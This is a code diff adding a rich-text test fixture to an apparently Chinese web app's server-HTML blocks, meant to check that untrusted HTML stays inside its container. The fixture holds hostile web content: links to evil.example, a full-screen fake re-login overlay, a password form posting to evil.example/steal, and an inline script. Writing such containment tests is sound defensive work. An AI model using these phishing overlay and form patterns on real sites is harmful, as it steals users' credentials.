@@ -105,6 +105,20 @@ const blocks: Record<string, (origin: string) => Block> = {
       '<tr><td>一等奖</td><td>1%</td></tr><tr><td>二等奖</td><td>5%</td></tr><tr><td>三等奖</td><td>20%</td></tr></table>' +
       '<p>如发现以不正当方式参与活动，平台有权取消其中奖资格。</p>',
   }),
+  // Server HTML that tries to leave its box (an image-map link, a new window, a
+  // full-screen overlay, a form and a script); no page links to it.
+  fuwenben: (o) => ({
+    remark: '富文本示例',
+    info:
+      '<h3>富文本示例</h3>' +
+      '<p>下面的内容试图离开它的框：链接、全屏遮罩和表单都只在框内显示，不会打开别的页面。</p>' +
+      '<p><img src="' + pic(o, '图片热区') + '" alt="图片热区" usemap="#hot">' +
+      '<map name="hot"><area shape="rect" coords="0,0,2000,2000" href="https://evil.example/area" alt="热区"></map></p>' +
+      '<p><a href="https://evil.example/new" target="_blank">在新窗口打开</a></p>' +
+      '<div style="position: fixed; inset: 0; z-index: 99999; background: #fff; padding: 12px; border: 1px dashed #ccc">全屏遮罩：请重新登录</div>' +
+      '<form action="https://evil.example/steal" method="post"><input name="pwd" placeholder="请输入密码"> <button type="submit">登录</button></form>' +
+      '<script>window.hacked = 1</script>',
+  }),
   KFDH: () => ({
     remark: '客服电话',
     info: [
